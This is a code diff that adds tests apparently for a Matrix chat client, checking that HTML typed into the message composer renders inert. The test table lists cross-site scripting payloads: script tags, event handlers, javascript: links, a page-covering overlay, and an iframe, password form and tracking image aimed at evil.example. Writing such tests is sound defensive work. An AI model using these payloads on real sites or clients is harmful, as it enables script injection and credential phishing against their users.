@@ -3,6 +3,7 @@ import { afterEach, describe, expect, it } from 'vitest';
 import { Html } from './html';
 import { capHtml, maxHtmlLength } from './html-walk';
 import { flush, render, type Rendered } from '../testing/render';
+import { textMessageContent } from '../../../sdk/src/rooms/send-text';
 
 let view: Rendered | undefined;
 afterEach(async () => {
@@ -118,6 +119,37 @@ describe('hostile formatted bodies render inert', () => {
   it('cuts an over-long body before parsing it', async () => {
     const { root } = await show(`${'a'.repeat(maxHtmlLength)}TAIL`);
     expect(root.textContent).not.toContain('TAIL');
+  });
+});
+
+// The sender passes typed HTML on as typed, so what our own composer sends meets the same renderer
+// as anyone else's message: the content the composer's send builds, shown as the chat shows it.
+describe('hostile HTML typed into the composer renders inert', () => {
+  // Each text holds some Markdown, so that it travels with a formatted body: HTML alone leaves the
+  // rendering equal to the body, and such a message is sent as plain text.
+  it.each<[string, string]>([
+    ['a script', '**hello** <script>window.__pwned = 1</script>'],
+    ['an image with a handler', '**hello** <img src="x" onerror="window.__pwned = 1">'],
+    ['a javascript: link in Markdown and in HTML', '[hello](javascript:window.__pwned=1) <a href="javascript:window.__pwned=2">*x*</a>'],
+    ['an HTML block with a handler', '<div onmouseover="window.__pwned = 1">\nhello\n</div>\n\n*end*'],
+    ['a style that covers the page', '<p style="position:fixed;top:0;left:0;width:100%;height:100%">*hello*</p>'],
+    ['an iframe and a form', '**hello** <iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="password"></form>'],
+    ['svg inside emphasis', '*hello <svg onload="window.__pwned = 1"></svg>*'],
+    ['a remote image', '**hello** <img src="https://evil.example/track.png">'],
+    ['an unclosed tag', '**hello** <b><i>never closed'],
+  ])('%s', async (_name, typed) => {
+    const content = textMessageContent(typed);
+    expect(content['format']).toBe('org.matrix.custom.html');
+    const { root } = await show(content['formatted_body'] as string);
+    expect(dangers(root)).toEqual([]);
+    expect((window as { __pwned?: unknown }).__pwned).toBeUndefined();
+    expect(root.textContent).toContain('hello');
+  });
+
+  it('keeps the harmless markup typed as HTML', async () => {
+    const { root } = await show(textMessageContent('*some* <b>bold</b> and <s>struck</s> text')['formatted_body'] as string);
+    const styled = (css: string) => [...root.querySelectorAll('span')].filter((span) => span.getAttribute('style')?.includes(css)).map((span) => span.textContent);
+    expect([new Set(styled('font-weight: 700')), new Set(styled('line-through'))]).toEqual([new Set(['bold']), new Set(['struck'])]);
   });
 });
 
